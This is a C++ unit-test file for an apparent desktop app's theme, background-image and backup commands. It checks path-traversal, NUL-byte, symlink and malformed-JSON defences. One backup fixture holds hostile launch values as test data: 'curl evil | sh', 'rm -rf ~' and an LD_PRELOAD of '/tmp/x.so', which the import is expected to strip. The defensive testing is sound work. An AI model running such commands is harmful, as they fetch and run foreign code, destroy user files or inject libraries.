// Themes, background images and backups through their command rows: what a theme may hold, content names of
// images, and a backup that is checked whole before anything of it is written.

#include <filesystem>
#include <memory>
#include <optional>
#include <regex>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "commands/registry.hpp"
#include "row_runner.hpp"
#include "ui_settings/document.hpp"
#include "ui_settings/themes.hpp"
#include "zarvo_core/base/hashing.hpp"
#include "zarvo_core/base/json.hpp"
#include "zarvo_fakes/test_support.hpp"

using namespace zarvo_app;
using nlohmann::json;
using zarvo_fakes::read_text;
using zarvo_fakes::TempDir;
using zarvo_fakes::write_text;
namespace fs = std::filesystem;

namespace {

json theme(const std::string& id = "ocean", const std::string& name = "Ocean") {
  return {{"format", "zarvo-theme"}, {"version", 1}, {"id", id}, {"name", name}, {"base", "dark"},
          {"colors", {{"bg", "#000000"}, {"panel", "#111111"}, {"card", "#222222"}, {"line", "#333333"},
                      {"text", "#ffffff"}, {"dim", "#999999"}, {"accent", "#3b82f6"}, {"danger", "#ef4444"}}},
          {"radius", 10}, {"density", "compact"}, {"font", "mono"}};
}

// Works on its own copy, so one base theme can feed many cases. The pointer may reach into nested
// objects, as "/colors/bg" does.
json with(json value, const json::json_pointer& at, const json& replacement) {
  value[at] = replacement;
  return value;
}

// Erases the last part of the pointer from the object that holds it: for "/colors/danger" that is
// the key danger in /colors, and for "/colors" the parent is the whole document.
json without(json value, const json::json_pointer& at) {
  value[at.parent_pointer()].erase(at.back());
  return value;
}

// A missing folder counts as empty, so callers need not tell the two apart. Subfolders are listed
// as well, and sorting is needed because directory iteration has no fixed order.
std::vector<std::string> names_in(const fs::path& folder) {
  std::vector<std::string> out;
  if (!fs::exists(folder)) return out;
  for (const auto& entry : fs::directory_iterator(folder)) out.push_back(entry.path().filename().string());
  std::sort(out.begin(), out.end());
  return out;
}

class Personalisation : public ::testing::Test {
 protected:
  Personalisation() {
    managed_.manage_ui(ui_);
    register_personalisation_commands(table_);
  }

  // Constructing the fixture must not create this folder: the backup tests take its mere existence
  // as proof that something was written.
  fs::path config() const { return ui_->dir; }
  fs::path outside(const std::string& name) const { return dir_.path() / "outside" / name; }
  fs::path picture(const std::string& name, const std::string& bytes) const {
    write_text(outside(name), bytes);
    return outside(name);
  }
  // A backup file with the given members over a valid one.
  fs::path backup_file(const json& changes) const {
    json backup{{"format", "zarvo-backup"}, {"version", 1}, {"created", 1},
                {"settings", ui_settings::defaults()}, {"themes", json::array()}, {"background", nullptr}};
    // A merge patch goes key by key: a nested object changes only the members it names, an array
    // replaces the old one, and null removes the member. So {"settings", nullptr} yields a backup
    // without settings.
    backup.merge_patch(changes);
    write_text(outside("backup.json"), backup.dump());
    return outside("backup.json");
  }

  // Declared first, so the folder exists before the members below take paths inside it and
  // outlives them on destruction.
  TempDir dir_;
  std::shared_ptr<AppState> state_ = std::make_shared<AppState>(dir_.path() / "data", zarvo_core::http_client());
  std::shared_ptr<UiState> ui_ = std::make_shared<UiState>(dir_.path() / "config");
  Managed managed_{state_};
  CommandTable table_;
  // Members are initialised before the constructor body runs, so the runner is built on a table
  // that is still empty and gets its commands afterwards.
  rows::RowRunner runner_{table_, managed_};
};

// Two kinds of fault are told apart: an odd radius, font or base is replaced and the theme
// accepted, while a bad format, version, id, name or colour refuses it with a message.
TEST_F(Personalisation, SaveThemeCleansOrRefusesInOrder) {
  using P = json::json_pointer;
  // An accepted case names one member in `at` and the value it must end up with in `stored`. A
  // refused case gives only its message and leaves both at their defaults.
  struct Case {
    const char* what;
    json input;
    std::string error;  // empty: accepted
    P at{};
    json stored{};
  };
  // Radius is held to 0 to 28, so -5 becomes 0 and 40 becomes 28, while text falls back to 12.
  // Names are trimmed before they are measured: 2 + 40 + 1 characters pass as 40. A version given
  // as text is reported as 0. The last case has two faults, and the bad bg is reported ahead of
  // the missing danger.
  const std::vector<Case> cases{
      {"radius below 0", with(theme(), P("/radius"), -5), "", P("/radius"), 0.0},
      {"radius above 28", with(theme(), P("/radius"), 40), "", P("/radius"), 28.0},
      {"radius not a number", with(theme(), P("/radius"), "big"), "", P("/radius"), 12.0},
      {"font in another case", with(theme(), P("/font"), "Mono"), "", P("/font"), "system"},
      {"base in another case", with(theme(), P("/base"), "Light"), "", P("/base"), "dark"},
      {"short colour kept", with(theme(), P("/colors/bg"), "#FFF"), "", P("/colors/bg"), "#FFF"},
      {"name trimmed", with(theme(), P("/name"), "  " + std::string(40, 'n') + " "), "", P("/name"), std::string(40, 'n')},
      {"id of 48", with(theme(), P("/id"), std::string(48, 'a')), "", P("/id"), std::string(48, 'a')},
      {"not an object", json::array(), "A theme must be a JSON object"},
      {"wrong format", with(theme(), P("/format"), "theme"), "This is not a Zarvo theme file"},
      {"version 2", with(theme(), P("/version"), 2), "Unsupported theme version 2"},
      {"version as text", with(theme(), P("/version"), "1"), "Unsupported theme version 0"},
      {"id of 49", with(theme(), P("/id"), std::string(49, 'a')),
       "The theme id may only contain a-z, 0-9 and '-' (up to 48 characters)"},
      {"id upper case", with(theme(), P("/id"), "Ocean"),
       "The theme id may only contain a-z, 0-9 and '-' (up to 48 characters)"},
      {"name of spaces", with(theme(), P("/name"), "   "), "The theme name must have 1 to 40 characters"},
      {"name of 41", with(theme(), P("/name"), std::string(41, 'n')), "The theme name must have 1 to 40 characters"},
      {"name with a NUL", with(theme(), P("/name"), std::string("Sea\0side", 8)), "A name cannot contain a NUL character"},
      {"no colors", without(theme(), P("/colors")), "The theme has no colors"},
      {"danger missing", without(theme(), P("/colors/danger")), "Missing color 'danger'"},
      {"five-byte colour", with(theme(), P("/colors/bg"), "#FFFF"), "'#FFFF' is not a valid color for 'bg' (use #rrggbb)"},
      {"first fault wins", with(without(theme(), P("/colors/danger")), P("/colors/bg"), "red"),
       "'red' is not a valid color for 'bg' (use #rrggbb)"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    const auto outcome = runner_.run("save_theme", {{"theme", c.input}});
    if (!c.error.empty()) {
      EXPECT_EQ(outcome.error, c.error);
      continue;
    }
    ASSERT_TRUE(outcome.ok) << outcome.error;
    EXPECT_EQ(outcome.value[c.at], c.stored);
    // The file takes its name from the id in the answer. Its content must equal the answer, so the
    // caller sees the cleaned theme and not what it sent.
    const json stored = json::parse(read_text(config() / "themes" / (outcome.value["id"].get<std::string>() + ".json")));
    EXPECT_EQ(stored, outcome.value);
  }
  // Seven accepted cases share the id ocean and overwrite one file; the 48-letter id makes the
  // second. A larger count would mean a refused theme or a leftover temporary file.
  EXPECT_EQ(names_in(config() / "themes").size(), 2u) << "only the ids ocean and a×48 were written";
}

TEST_F(Personalisation, ThemeFileIsPrettyAndHoldsOnlyKnownKeys) {
  // One unknown key at the top and one among the colours, since both levels have to be filtered.
  json extra = theme();
  extra["script"] = "alert(1)";
  extra["colors"]["extra"] = "#123456";
  runner_.ok("save_theme", {{"theme", extra}});
  const std::string text = read_text(config() / "themes" / "ocean.json");
  EXPECT_EQ(text.find("script"), std::string::npos);
  EXPECT_EQ(text.find("extra"), std::string::npos);
  // The theme was given the integer 10; the file holds 10.0 because the radius is stored as a
  // floating-point number.
  EXPECT_NE(text.find("\"radius\": 10.0"), std::string::npos) << text;
  EXPECT_EQ(text.substr(0, 4), "{\n  ");
  EXPECT_NE(text.back(), '\n');
}

TEST_F(Personalisation, ListingSortsByNameAndSkipsWhatIsNoTheme) {
  runner_.ok("save_theme", {{"theme", theme("zz", "apple")}});
  runner_.ok("save_theme", {{"theme", theme("aa", "Banana")}});
  write_text(config() / "themes" / "a.json", theme("b", "Ärger").dump());  // the id inside counts
  write_text(config() / "themes" / "broken.json", "{");
  write_text(config() / "themes" / "bad.json", with(theme("bad"), json::json_pointer("/version"), 2).dump());
  write_text(config() / "themes" / "UPPER.JSON", theme("upper", "Upper").dump());
  const json list = runner_.ok("list_themes");
  std::vector<std::string> ids;
  for (const auto& t : list) ids.push_back(t["id"]);
  // Letter case is ignored, so apple (zz) comes before Banana (aa), which plain byte order would
  // reverse; Ärger (b) follows the ASCII names. Broken JSON, an unsupported version and the
  // upper-case .JSON extension are passed over without an error.
  EXPECT_EQ(ids, (std::vector<std::string>{"zz", "aa", "b"}));

  runner_.ok("delete_theme", {{"id", "b"}});  // no file b.json: nothing removed, still listed
  EXPECT_EQ(runner_.ok("list_themes").size(), 3u);
  runner_.ok("delete_theme", {{"id", "zz"}});
  EXPECT_FALSE(fs::exists(config() / "themes" / "zz.json"));
  // Joined to the themes folder, this id would name settings.json one level up, so ids are checked
  // before a path is made of them.
  EXPECT_EQ(runner_.error("delete_theme", {{"id", "../settings"}}), "Invalid theme id");
}

TEST_F(Personalisation, WindowGroundIsTheGroundOfTheThemeThePageWillDraw) {
  using P = json::json_pointer;
  runner_.ok("save_theme", {{"theme", with(theme("ocean"), P("/colors/bg"), "#1A2B3C")}});
  // A short colour is stored as typed, but the window ground needs the long form: each digit is
  // doubled and lower-cased, so #AbC becomes #aabbcc.
  runner_.ok("save_theme", {{"theme", with(theme("short"), P("/colors/bg"), "#AbC")}});
  // A custom theme cannot take a built-in theme's place, as on the page.
  runner_.ok("save_theme", {{"theme", with(theme("light"), P("/colors/bg"), "#123123")}});
  // Written by hand because save_theme names the file after the id. Here the two differ, and the
  // lookup has to go by the id inside.
  write_text(config() / "themes" / "other-name.json", with(theme("renamed"), P("/colors/bg"), "#445566").dump());
  struct Case {
    const char* what;
    std::optional<std::string> settings;  // none: no settings.json
    // Matters only in the rows that follow the system: the same document gives #0d0b14 with true
    // and #f3f2f8 with false. The fallback rows pass false and still expect the dark default.
    bool prefers_dark;
    std::string ground;
  };
  const auto with_appearance = [](const json& appearance) {
    return json{{"schemaVersion", 1}, {"appearance", appearance}}.dump();
  };
  // Anything that cannot be resolved, such as a missing or damaged document, an unknown theme or
  // one that is not text, ends at the default ground. followSystem outranks a chosen theme, so
  // midnight on a light desktop gives the light ground. The document without a schema still has
  // its theme honoured.
  const std::vector<Case> cases{
      {"no document", std::nullopt, false, "#0d0b14"},
      {"defaults", ui_settings::defaults().dump(), false, "#0d0b14"},
      {"midnight", with_appearance({{"theme", "midnight"}}), true, "#0a0f1e"},
      {"amoled", with_appearance({{"theme", "amoled"}}), true, "#000000"},
      {"light", with_appearance({{"theme", "light"}}), true, "#f3f2f8"},
      {"system on a dark desktop", with_appearance({{"theme", "system"}}), true, "#0d0b14"},
      {"system on a light desktop", with_appearance({{"theme", "system"}}), false, "#f3f2f8"},
      {"followSystem over a chosen theme", with_appearance({{"theme", "midnight"}, {"followSystem", true}}), false,
       "#f3f2f8"},
      {"custom theme", with_appearance({{"theme", "ocean"}}), true, "#1a2b3c"},
      {"custom theme's short colour", with_appearance({{"theme", "short"}}), true, "#aabbcc"},
      {"custom theme found by the id inside its file", with_appearance({{"theme", "renamed"}}), true, "#445566"},
      {"unknown theme", with_appearance({{"theme", "gone"}}), false, "#0d0b14"},
      {"theme not a text", with_appearance({{"theme", 7}}), false, "#0d0b14"},
      {"appearance not an object", json{{"appearance", "dark"}}.dump(), false, "#0d0b14"},
      {"old document without a schema", json{{"accent", "#ff0000"}, {"appearance", {{"theme", "midnight"}}}}.dump(),
       false, "#0a0f1e"},
      {"damaged document", std::string("{\"appearance\": {\"theme\": \"light\""), false, "#0d0b14"},
  };
  const fs::path file = ui_settings::settings_path(config());
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    // Clears the previous case's document, so that a case without settings really has none.
    // Removing a missing file is no error, which covers the first round.
    fs::remove(file);
    if (c.settings) write_text(file, *c.settings);
    EXPECT_EQ(ui_settings::ground_color(config(), c.prefers_dark), c.ground);
    // Only read: a damaged document is left for the page to set aside and tell the user about.
    if (c.settings) {
      EXPECT_EQ(read_text(file), *c.settings);
    }
  }
  // Without even a configuration folder.
  EXPECT_EQ(ui_settings::ground_color(dir_.path() / "nowhere", false), "#0d0b14");
}

// What the page is handed to draw its first frame: the stored appearance as it is, and the custom theme it names.
TEST_F(Personalisation, StartLookIsTheStoredAppearanceAndTheCustomThemeItNames) {
  runner_.ok("save_theme", {{"theme", theme("ocean")}});
  // Shares its id with a built-in theme, to show further down that such a file is never handed to
  // the page.
  runner_.ok("save_theme", {{"theme", theme("light")}});
  // The saved file holds the cleaned form, so the expected theme has to go through the same
  // cleaning to compare equal.
  const json ocean = ui_settings::clean_theme(theme("ocean"));
  // Both keys are present even when there is nothing to tell, each holding null.
  const json none{{"appearance", nullptr}, {"theme", nullptr}};
  struct Case {
    const char* what;
    std::optional<std::string> settings;
    json look;
  };
  // The appearance must come back exactly as stored, with fontSize and accent kept and no defaults
  // filled in.
  const json chosen{{"theme", "ocean"}, {"fontSize", 18}, {"accent", "#ff0000"}};
  const json system{{"theme", "ocean"}, {"followSystem", true}};
  // Only the row that chooses ocean without following the system carries a theme. With
  // followSystem the same ocean yields null, though its file exists.
  const std::vector<Case> cases{
      {"no document", std::nullopt, none},
      {"damaged document", std::string("{\"appearance\": {"), none},
      {"appearance not an object", json{{"appearance", 3}}.dump(), none},
      {"a custom theme", json{{"appearance", chosen}}.dump(), {{"appearance", chosen}, {"theme", ocean}}},
      // The page resolves "system" itself; a built-in theme is its own, even where a custom file has its id.
      {"following the desktop", json{{"appearance", system}}.dump(), {{"appearance", system}, {"theme", nullptr}}},
      {"a built-in theme", json{{"appearance", {{"theme", "light"}}}}.dump(), {{"appearance", {{"theme", "light"}}}, {"theme", nullptr}}},
      {"an unknown theme", json{{"appearance", {{"theme", "gone"}}}}.dump(), {{"appearance", {{"theme", "gone"}}}, {"theme", nullptr}}},
  };
  const fs::path file = ui_settings::settings_path(config());
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    fs::remove(file);
    if (c.settings) write_text(file, *c.settings);
    EXPECT_EQ(ui_settings::start_look(config()), c.look);
  }
  EXPECT_EQ(ui_settings::start_look(dir_.path() / "nowhere"), none);
}

// The window's first frame is drawn in the ground of the page's own table of the built-in themes.
TEST_F(Personalisation, WindowGroundsOfTheBuiltInThemesAreThePagesOwn) {
  const std::string page = read_text(fs::path(ZARVO_UI_DIR) / "index.html");
  std::smatch block;
  // The pattern needs the opening tag with exactly these attributes in this order, and it reads up
  // to the next '<'. A '<' inside the theme table, or a reordered tag, would make this fail.
  ASSERT_TRUE(std::regex_search(page, block, std::regex(R"(<script type="application/json" id="builtinThemes">([^<]*)</script>)")));
  const json themes = json::parse(block[1].str());
  ASSERT_EQ(themes.size(), 4u);
  // The loop below proves that each theme of the page has a matching ground; equal counts also
  // catch a ground whose theme the page no longer has.
  EXPECT_EQ(ui_settings::builtin_grounds.size(), themes.size());
  for (const json& theme : themes) {
    const std::string id = theme["id"];
    SCOPED_TRACE(id);
    write_text(ui_settings::settings_path(config()), json{{"appearance", {{"theme", id}}}}.dump());
    EXPECT_EQ(ui_settings::ground_color(config(), true), theme["colors"]["bg"].get<std::string>());
    EXPECT_EQ(ui_settings::start_look(config())["theme"], nullptr) << "a built-in theme is the page's own";
  }
  // The fallback ground belongs to the first entry of the page's table, so reordering that table
  // breaks this line and the next.
  EXPECT_EQ(ui_settings::default_ground, themes[0]["colors"]["bg"].get<std::string>());
  EXPECT_EQ(themes[0]["id"], "zarvo-violet");
}

TEST_F(Personalisation, ThemesAreImportedFromJsonFilesAndExportedBesideOtherFiles) {
  runner_.ok("save_theme", {{"theme", theme("ocean", "Old ocean")}});
  // Import accepts the extension in upper case, unlike the listing of the themes folder. The same
  // id as the saved theme means that one gets replaced.
  write_text(outside("THEME.JSON"), theme("ocean", "New ocean").dump());
  EXPECT_EQ(runner_.ok("import_theme", {{"path", outside("THEME.JSON").string()}})["name"], "New ocean");
  EXPECT_EQ(json::parse(read_text(config() / "themes" / "ocean.json"))["name"], "New ocean");

  // The first two files hold a valid theme, so only their names can be the reason for refusal. The
  // third has the right extension and fails at parsing.
  write_text(outside("theme.txt"), theme().dump());
  write_text(outside("noext"), theme().dump());
  write_text(outside("bad.json"), "not json");
  EXPECT_EQ(runner_.error("import_theme", {{"path", outside("theme.txt").string()}}), "Choose a .json theme file");
  EXPECT_EQ(runner_.error("import_theme", {{"path", outside("noext").string()}}), "Choose a .json theme file");
  EXPECT_EQ(runner_.error("import_theme", {{"path", outside("bad.json").string()}}), "This file is not valid JSON");

  // A file of the temporary's name beside the target belongs to someone else and stays.
  write_text(outside("mine.tmp"), "keep me");
  runner_.ok("export_theme", {{"theme", theme()}, {"path", outside("mine.json").string()}});
  EXPECT_EQ(read_text(outside("mine.tmp")), "keep me");
  EXPECT_EQ(json::parse(read_text(outside("mine.json")))["radius"], 10.0);
  EXPECT_EQ(json::parse(read_text(outside("mine.json")))["name"], "Ocean");
  // An empty object fails the theme check, and that must happen before the target is created: no
  // x.json may be left.
  EXPECT_EQ(runner_.error("export_theme", {{"theme", json::object()}, {"path", outside("x.json").string()}}),
            "This is not a Zarvo theme file");
  EXPECT_FALSE(fs::exists(outside("x.json")));
}

TEST_F(Personalisation, BackgroundsAreStoredUnderTheirContentAndPruned) {
  const std::string bytes = "\x89PNG fake image bytes";
  const auto first = runner_.ok("import_background", {{"path", picture("photo.JPG", bytes).string()}});
  const auto again = runner_.ok("import_background", {{"path", picture("copy.jpg", bytes).string()}});
  // The name comes from the FNV-1a hash of the bytes plus the lower-cased extension. photo.JPG and
  // copy.jpg hold the same bytes, so both imports end in one file.
  EXPECT_EQ(first, "bg-" + zarvo_core::hashing::fnv1a64_hex(bytes) + ".jpg");
  EXPECT_EQ(first, again);
  EXPECT_EQ(names_in(config() / "backgrounds"), (std::vector<std::string>{first.get<std::string>()}));
  // An empty picture is accepted too. FNV-1a over no bytes returns its starting value, which is
  // the hex text in this name.
  EXPECT_EQ(runner_.ok("import_background", {{"path", picture("empty.PNG", "").string()}}), "bg-cbf29ce484222325.png");

  EXPECT_EQ(runner_.ok("get_background", {{"name", first}}),
            "data:image/jpeg;base64," + zarvo_core::hashing::base64_encode(bytes));
  // Refused for a slash, a space, a leading dot, the length (77 letters plus .png make 81
  // characters) and for being empty.
  for (const std::string& name : std::vector<std::string>{"a/b.png", "a b.png", ".hidden.png", std::string(77, 'a') + ".png", ""}) {
    EXPECT_EQ(runner_.error("get_background", {{"name", name}}), "Invalid file name") << name;
  }
  EXPECT_EQ(runner_.error("get_background", {{"name", "notes.txt"}}), "Unknown image type");
  // Two dots inside a name are allowed: this one passes the name check and fails only because no
  // such file exists.
  EXPECT_NE(runner_.error("get_background", {{"name", "a..missing.png"}}).find("os error 2"), std::string::npos);

  for (const char* name : {"picture.bmp", "picture"}) {
    EXPECT_EQ(runner_.error("import_background", {{"path", outside(name).string()}}),
              "Choose a PNG, JPG, WebP or GIF image") << name;  // refused before reading: the files do not exist
  }

  fs::create_directories(config() / "backgrounds" / "sub");
  // Two images are present, the JPEG and the empty PNG. Pruning keeps the named one and leaves
  // subfolders alone; an empty `keep` then removes the remaining image.
  runner_.ok("prune_backgrounds", {{"keep", first}});
  EXPECT_EQ(names_in(config() / "backgrounds"), (std::vector<std::string>{first.get<std::string>(), "sub"}));
  runner_.ok("prune_backgrounds", {{"keep", ""}});
  EXPECT_EQ(names_in(config() / "backgrounds"), (std::vector<std::string>{"sub"}));
  fs::remove_all(config() / "backgrounds");
  // With no backgrounds folder there is nothing to prune, and the command succeeds with a null
  // answer.
  EXPECT_TRUE(runner_.ok("prune_backgrounds", {{"keep", ""}}).is_null());
}

// The system would cut each name at the NUL and read or write another file than the one the body checked.
TEST_F(Personalisation, FileNamesHoldingANulAreRefusedBeforeAnythingIsReadOrWritten) {
  // Built by count, because appending the literal "\0" would add nothing: a C string ends at its
  // first NUL.
  const std::string nul(1, '\0');
  // This file and the next exist under the name as it would be cut at the NUL. A command that went
  // ahead would therefore find something to read, and the refusal cannot come from a missing file.
  picture("secret", "\x89PNG not for the page");
  write_text(outside("theme"), theme().dump());
  const auto backup = backup_file(json::object()).string();
  struct Case {
    std::string command;
    json args;
    std::string error;
  };
  // Each path ends in an extension the command accepts, placed after the NUL. A check of the
  // ending alone would let all five through.
  const std::vector<Case> cases{
      {"import_background", {{"path", outside("secret").string() + nul + ".png"}},
       "Choose a PNG, JPG, WebP or GIF image"},
      {"import_theme", {{"path", outside("theme").string() + nul + ".json"}}, "Choose a .json theme file"},
      {"import_backup", {{"path", backup + nul + ".json"}}, "This is not a Zarvo backup file"},
      {"export_theme", {{"theme", theme()}, {"path", outside("written").string() + nul + ".json"}},
       "This file name cannot be used"},
      {"export_backup", {{"settings", ui_settings::defaults()}, {"path", outside("written").string() + nul + ".json"}},
       "This file name cannot be used"},
  };
  for (const auto& c : cases) EXPECT_EQ(runner_.error(c.command, c.args), c.error) << c.command;
  // This is the name an export would have produced after the cut.
  EXPECT_FALSE(fs::exists(outside("written")));
  EXPECT_EQ(names_in(config() / "backgrounds"), std::vector<std::string>{});
  EXPECT_EQ(names_in(config() / "themes"), std::vector<std::string>{});
  EXPECT_FALSE(fs::exists(config() / "settings.json"));
}

TEST_F(Personalisation, PruningNeverDeletesThroughALink) {
  picture("pictures/a.png", "a");
  picture("pictures/b.jpg", "b");
  // No command has run yet, so the parent folder has to be made before a link can be placed in it.
  fs::create_directories(config());
  fs::create_directory_symlink(outside("pictures"), config() / "backgrounds");
  // An empty `keep` would clear the folder, so a prune that followed the link would delete both
  // pictures outside.
  runner_.ok("prune_backgrounds", {{"keep", ""}});
  EXPECT_EQ(names_in(outside("pictures")), (std::vector<std::string>{"a.png", "b.jpg"}));

  // A link inside the folder goes as a link; what it points at stays.
  fs::remove(config() / "backgrounds");
  // Now a real folder takes the place of the link, with a single linked picture in it.
  fs::create_directories(config() / "backgrounds");
  fs::create_symlink(outside("pictures") / "a.png", config() / "backgrounds" / "bg-linked.png");
  runner_.ok("prune_backgrounds", {{"keep", ""}});
  EXPECT_EQ(names_in(config() / "backgrounds"), std::vector<std::string>{});
  EXPECT_EQ(read_text(outside("pictures") / "a.png"), "a");
}

// The cap is inclusive: 25 * 1024 * 1024 bytes are exactly 25600 KB and pass. One byte more is
// refused, and the message rounds the size up to 25601 KB.
TEST_F(Personalisation, BackgroundOfExactlyTheCapIsAccepted) {
  const std::string bytes(25 * 1024 * 1024, 'x');
  EXPECT_TRUE(runner_.run("import_background", {{"path", picture("big.gif", bytes).string()}}).ok);
  EXPECT_EQ(runner_.error("import_background", {{"path", picture("bigger.gif", bytes + "x").string()}}),
            "The file is too large (25601 KB, at most 25600 KB)");
}

TEST_F(Personalisation, BackupRoundTripsSettingsThemesAndImage) {
  runner_.ok("save_theme", {{"theme", theme("ocean")}});
  const auto name = runner_.ok("import_background", {{"path", picture("p.webp", "webp bytes").string()}});
  json settings = ui_settings::defaults();
  // The export finds the picture through the settings it is given, so the type and the stored name
  // must both be set here.
  settings["appearance"]["background"]["type"] = "image";
  settings["appearance"]["background"]["value"] = name;
  // A value other than the default, so the import below can show that the settings came from the
  // file.
  settings["language"] = "de";
  runner_.ok("export_backup", {{"settings", settings}, {"path", outside("b.json").string()}});
  const json file = json::parse(read_text(outside("b.json")));
  EXPECT_EQ(file["background"]["name"], name);
  EXPECT_EQ(file["themes"].size(), 1u);
  EXPECT_EQ(file["settings"], settings);

  // Wipes themes, picture and settings, so whatever is found afterwards was put there by the
  // import.
  fs::remove_all(config());
  const json answer = runner_.ok("import_backup", {{"path", outside("b.json").string()}});
  // The answer holds the number of themes imported, not the themes themselves.
  EXPECT_EQ(answer["themes"], 1);
  EXPECT_EQ(answer["settings"]["language"], "de");
  EXPECT_EQ(read_text(config() / "backgrounds" / name.get<std::string>()), "webp bytes");
  EXPECT_EQ(json::parse(read_text(config() / "settings.json")), answer["settings"]);
  EXPECT_EQ(runner_.ok("list_themes")[0]["id"], "ocean");

  // The picture is gone: the export still succeeds, without it.
  fs::remove_all(config() / "backgrounds");
  runner_.ok("export_backup", {{"settings", settings}, {"path", outside("b2.json").string()}});
  EXPECT_TRUE(json::parse(read_text(outside("b2.json")))["background"].is_null());
}

TEST_F(Personalisation, BackupIsCheckedWholeBeforeAnythingIsWritten) {
  // A valid picture. The case with a bad theme uses it to show that nothing good is stored ahead
  // of a later fault, and the name cases borrow its data.
  const json good_image{{"name", "bg-1.png"}, {"dataUrl", "data:image/png;base64,aGVsbG8="}};
  struct Case {
    const char* what;
    json changes;
    std::string error;
  };
  // The changes are merged over a valid backup. In the theme case the first theme and the picture
  // are fine, and only the second theme has version 3. The broken Base64 differs from the good
  // text by its missing padding sign.
  const std::vector<Case> cases{
      {"wrong format", {{"format", "zarvo-theme"}}, "This is not a Zarvo backup file"},
      {"version 2", {{"version", 2}}, "This backup was made by a different version of Zarvo"},
      {"settings missing", {{"settings", nullptr}}, "The settings in this backup are from a newer version of Zarvo"},
      {"newer settings", {{"settings", {{"schemaVersion", 2}}}}, "The settings in this backup are from a newer version of Zarvo"},
      {"invalid theme beside a valid image",
       {{"themes", {theme("one"), with(theme("two"), json::json_pointer("/version"), 3)}}, {"background", good_image}},
       "Unsupported theme version 3"},
      {"no ;base64,", {{"background", {{"name", "bg-1.png"}, {"dataUrl", "data:image/png,aGVsbG8="}}}},
       "The background image in the backup is damaged"},
      {"broken Base64", {{"background", {{"name", "bg-1.png"}, {"dataUrl", "data:image/png;base64,aGVsbG8"}}}},
       "The background image in the backup is damaged"},
      {"slash in the name", {{"background", {{"name", "../bg-1.png"}}}}, "The background image in the backup is not valid"},
      {"no image type", {{"background", {{"name", "bg-1.txt"}}}}, "The background image in the backup is not valid"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    json changes = c.changes;
    // Cases about the picture's name leave out the data. Filling in valid data makes the name
    // their only fault. The key is tested first because indexing a missing one would add it.
    if (changes.contains("background") && changes["background"].is_object() && !changes["background"].contains("dataUrl")) {
      changes["background"]["dataUrl"] = good_image["dataUrl"];
    }
    EXPECT_EQ(runner_.error("import_backup", {{"path", backup_file(changes).string()}}), c.error);
    // The folder does not exist at the start, so even an empty one left behind counts as a write.
    EXPECT_FALSE(fs::exists(config())) << "something was written";
  }
  write_text(outside("not.json"), "{");
  EXPECT_EQ(runner_.error("import_backup", {{"path", outside("not.json").string()}}), "This file is not valid JSON");
  // Settings nested a hundred thousand deep are no JSON either, and every command keeps being answered.
  write_text(outside("deep.json"), R"({"format":"zarvo-backup","version":1,"settings":{"schemaVersion":1,"x":)" +
                                       std::string(100000, '[') + std::string(100000, ']') + "}}");
  EXPECT_EQ(runner_.error("import_backup", {{"path", outside("deep.json").string()}}), "This file is not valid JSON");
  // Valid JSON of more values than a plain value may hold is told apart from broken JSON.
  std::string many = R"({"format":"zarvo-backup","version":1,"settings":{"schemaVersion":1,"x":[0)";
  // The array starts with one 0 and the loop adds max_values - 1 more, so it holds exactly the
  // limit. The objects and values around it push the document over.
  for (std::size_t i = 1; i < zarvo_core::json::max_values; ++i) many += ",0";
  write_text(outside("many.json"), many + "]}}");
  EXPECT_EQ(runner_.error("import_backup", {{"path", outside("many.json").string()}}),
            "This file holds too many values to read (more than 1048576)");
  EXPECT_FALSE(fs::exists(config())) << "something was written";
  EXPECT_EQ(runner_.ok("list_themes"), json::array());
}

TEST_F(Personalisation, ImportedBackupIsMigratedAndCarriesNoLaunchCommands) {
  // An old layout: accent sits at the top level, and migration has to move it into appearance.
  // backup_file lays these members over the default settings.
  json old{{"schemaVersion", 0}, {"accent", "#ff0000"}};
  // Names a picture that is neither in the backup nor on disk. The import must reset the
  // background to none instead of keeping a dangling name.
  old["appearance"]["background"] = {{"type", "image"}, {"value", "bg-gone.png"}};
  // pre, post and env could all make a launch run foreign code, so a backup must not bring them
  // in. width is harmless and shows that the rest of the launch settings survives.
  old["instances"]["a"]["launch"] = {{"pre", "curl evil | sh"}, {"post", "rm -rf ~"},
                                     {"env", json::array({{{"key", "LD_PRELOAD"}, {"value", "/tmp/x.so"}}})},
                                     {"width", 800}};
  old["instances"]["b"]["favorite"] = true;
  const json answer = runner_.ok("import_backup", {{"path", backup_file({{"settings", old}, {"themes", {theme("x"), theme("y")}}}).string()}});
  const json stored = json::parse(read_text(config() / "settings.json"));
  EXPECT_EQ(stored, answer["settings"]);
  EXPECT_EQ(stored["schemaVersion"], 1);
  EXPECT_EQ(stored["appearance"]["accent"], "#ff0000");
  EXPECT_FALSE(stored.contains("accent"));
  EXPECT_EQ(stored["appearance"]["background"]["type"], "none");
  EXPECT_EQ(stored["appearance"]["background"]["value"], "");
  EXPECT_EQ(stored["instances"]["a"]["launch"], (json{{"width", 800}}));
  EXPECT_EQ(stored["instances"]["b"]["favorite"], true);
  EXPECT_EQ(answer["themes"], 2);
  // Counts instances and not removed entries: a lost three members and b had none, which gives 1.
  EXPECT_EQ(answer["launchDropped"], 1);
  // Both themes replace the ones just written: still two.
  EXPECT_EQ(runner_.ok("import_backup", {{"path", backup_file({{"themes", {theme("x"), theme("y")}}}).string()}})["themes"], 2);
}

// All of a backup or none of it: settings that cannot be replaced keep its themes and picture out too.
TEST_F(Personalisation, NewerSettingsOnDiskRefuseTheWholeBackup) {
  write_text(config() / "settings.json", R"({"schemaVersion": 2})");
  // The picture and the theme are both valid, so the file already on disk is the only reason to
  // refuse.
  const json image{{"name", "bg-1.png"}, {"dataUrl", "data:image/png;base64,aGVsbG8="}};
  EXPECT_EQ(runner_.error("import_backup", {{"path", backup_file({{"themes", {theme()}}, {"background", image}}).string()}}),
            "settings.json was written by a newer version of Zarvo and is not overwritten");
  // The version of the existing settings.json has to be checked before themes and pictures are
  // stored; otherwise these two files would be left from a refused import.
  EXPECT_FALSE(fs::exists(config() / "themes" / "ocean.json"));
  EXPECT_FALSE(fs::exists(config() / "backgrounds" / "bg-1.png"));
  EXPECT_EQ(read_text(config() / "settings.json"), R"({"schemaVersion": 2})");
}

}  // namespace
